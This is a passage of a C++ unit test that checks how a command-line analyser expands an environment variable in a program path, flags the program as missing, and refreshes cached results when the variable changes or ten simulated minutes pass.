  machine_.setValue(environment, L"TOOLS", REG_SZ, L"C:\\Tools");
  machine_.tick += 6000;  // the user's environment is read again
  // With TOOLS set to C:\Tools the command means C:\Tools\tool.exe, which is not there.
  EXPECT_EQ(analyse(L"%TOOLS%\\tool.exe", kAlice).flags & kMissing, kMissing);
  // The command text stays the same and its expansion changes, to D:\work\tool.exe. The clock
  // moves by 6000 ms, far below ten minutes, so the new answer cannot be due to age.
  machine_.setValue(environment, L"TOOLS", REG_SZ, L"D:\\work");
  machine_.tick += 6000;
  const CommandAnalysis moved = analyse(L"%TOOLS%\\tool.exe", kAlice);
  EXPECT_EQ(moved.program, L"D:\\work\\tool.exe");
  EXPECT_EQ(moved.flags & kMissing, 0u);

  // Ten minutes on, the machine is asked again and the file is found missing.
  machine_.tick += 10 * 60 * 1000;
  // By now the clock has moved 6000 + 6000 + 600000 = 612000 ms since the first kept answer, which
  // puts it past the ten minutes, 600000 ms.
  EXPECT_EQ(analyse(app, L"").flags & kMissing, kMissing);
}

}  // namespace
}  // namespace corvantis::cmdline
